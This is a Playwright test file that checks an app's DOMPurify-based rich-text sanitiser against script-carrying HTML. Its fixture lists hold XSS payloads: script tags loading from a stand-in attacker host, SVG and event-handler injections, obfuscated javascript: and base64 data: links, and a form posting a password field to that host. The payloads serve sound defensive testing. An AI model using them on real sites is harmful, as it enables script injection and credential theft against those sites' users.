// The rich-text sanitiser in a real browser: the settings the app uses, applied by the same
// library, to the payloads that carry script into a page. A blank page is enough; the item
// detail journey shows the component in the app.
import { test, expect } from '@playwright/test';
import { createRequire } from 'node:module';
import { SANITIZE_OPTIONS } from '../app/src/common/ui/SafeHtml/sanitizeOptions';

/**
 * An ES module has no require of its own, so one is made to find the installed package. The path
 * is that of the browser build, which puts DOMPurify on window when loaded as a script.
 */
const purify = createRequire(import.meta.url).resolve('dompurify/dist/purify.min.js');

/**
 * Plain strings and lists, because elements cannot be handed back from the browser to the test.
 */
interface Cleaned {
  html: string;
  text: string;
  tags: string[];
  eventAttributes: string[];
  hrefs: (string | null)[];
  srcs: (string | null)[];
}

async function clean(page: import('@playwright/test').Page, html: string): Promise<Cleaned> {
  // The function runs in the page and sees nothing of this module, so the HTML and the settings
  // travel as its argument and must survive being serialised.
  return page.evaluate(
    ({ html, options }) => {
      const w = window as unknown as { DOMPurify: { sanitize(h: string, o: object): string } };
      const out = w.DOMPurify.sanitize(html, options);
      const box = document.createElement('div');
      // The result is parsed again by the browser, so the checks look at the elements a page would
      // get and not at the spelling of the text.
      box.innerHTML = out;
      const all = Array.from(box.querySelectorAll('*'));
      return {
        html: out,
        text: box.textContent ?? '',
        tags: all.map((el) => el.tagName.toLowerCase()),
        eventAttributes: all.flatMap((el) => el.getAttributeNames().filter((n) => /^on/i.test(n))),
        hrefs: Array.from(box.querySelectorAll('a')).map((a) => a.getAttribute('href')),
        srcs: Array.from(box.querySelectorAll('img')).map((i) => i.getAttribute('src')),
      };
    },
    { html, options: SANITIZE_OPTIONS },
  );
}

// clean relies on window.DOMPurify, so the library is loaded into a blank document before each
// test.
test.beforeEach(async ({ page }) => {
  await page.setContent('<!doctype html><html><body></body></html>');
  await page.addScriptTag({ path: purify });
});

/**
 * Each text 介绍 stands outside the elements to be removed, so it must survive them.
 */
const REMOVED: [what: string, html: string, gone: string[]][] = [
  ['a script element', '<p>介绍</p><script>window.hacked = 1</script>', ['script']],
  ['a script in upper case', '<SCRIPT SRC="http://evil.example/x.js"></SCRIPT><p>介绍</p>', ['script']],
  ['a foreign frame', '<p>介绍</p><iframe src="http://evil.example/"></iframe>', ['iframe']],
  ['a plug-in', '<object data="x.swf"></object><embed src="x.swf"><p>介绍</p>', ['object', 'embed']],
  [
    'an SVG carrying script',
    '<svg><script>alert(1)</script><circle r="4"/></svg><p>介绍</p>',
    ['svg', 'script'],
  ],
  ['an SVG with onload', '<svg onload="alert(1)"><rect/></svg><p>介绍</p>', ['svg']],
  [
    'an SVG picture with script',
    '<p>介绍</p><svg><image href="x" onerror="alert(1)"/></svg>',
    ['svg', 'image'],
  ],
  ['a style sheet for the whole app', '<style>body{display:none}</style><p>介绍</p>', ['style']],
  [
    'a form posting elsewhere',
    '<form action="http://evil.example/"><input name="pwd"></form><p>介绍</p>',
    ['form', 'input'],
  ],
];

for (const [what, html, gone] of REMOVED) {
  test(`removes ${what} and keeps the text`, async ({ page }) => {
    const out = await clean(page, html);
    for (const tag of gone) expect(out.tags).not.toContain(tag);
    // Guards against an empty result, which would pass the tag checks just as well.
    expect(out.text).toContain('介绍');
    expect(out.eventAttributes).toEqual([]);
  });
}

const EVENT_ATTRIBUTES: [where: string, html: string][] = [
  ['a picture', '<img src="/pic/a.png" onerror="alert(1)">'],
  ['a paragraph', '<p onclick="alert(1)" onmouseover="alert(2)">介绍</p>'],
  ['a link', '<a href="/about" onfocus="alert(1)">介绍</a>'],
];

for (const [where, html] of EVENT_ATTRIBUTES) {
  test(`removes the event attributes of ${where}`, async ({ page }) => {
    const out = await clean(page, html);
    expect(out.eventAttributes).toEqual([]);
    // The handler's code must be gone from the whole output, not just the attribute names starting
    // with "on".
    expect(out.html).not.toMatch(/alert/);
  });
}

/**
 * Spellings a browser would still follow: it ignores the leading blank and the capitals, and reads
 * &#106; as the letter j.
 */
const ADDRESSES: [what: string, html: string][] = [
  ['javascript:', '<a href="javascript:alert(1)">点我</a>'],
  ['javascript: with blanks and capitals', '<a href=" JaVaScRiPt:alert(1)">点我</a>'],
  ['an entity-encoded javascript:', '<a href="&#106;avascript:alert(1)">点我</a>'],
  ['a data: page', '<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">点我</a>'],
];

for (const [what, html] of ADDRESSES) {
  test(`drops ${what} link addresses and keeps the link text`, async ({ page }) => {
    const out = await clean(page, html);
    // One null means the link is still there without its address. A removed link would give an
    // empty list, and an emptied address an empty string.
    expect(out.hrefs).toEqual([null]);
    expect(out.text).toBe('点我');
  });
}

test('keeps formatting, pictures and ordinary links', async ({ page }) => {
  const out = await clean(
    page,
    '<h3 style="color:#49bce8">检测说明</h3><p><b>早</b><i>发现</i></p><ul><li>一</li></ul>' +
      '<img src="http://pic.example/pic/report.png" alt="报告" width="300">' +
      '<a href="https://heyue.example/x">详情</a>',
  );
  // The exact list in document order shows that nothing was dropped, added or moved.
  expect(out.tags).toEqual(['h3', 'p', 'b', 'i', 'ul', 'li', 'img', 'a']);
  // Inline styles are kept, unlike the style element in the list of removed things.
  expect(out.html).toContain('style="color:#49bce8"');
  expect(out.srcs).toEqual(['http://pic.example/pic/report.png']);
  expect(out.hrefs).toEqual(['https://heyue.example/x']);
});
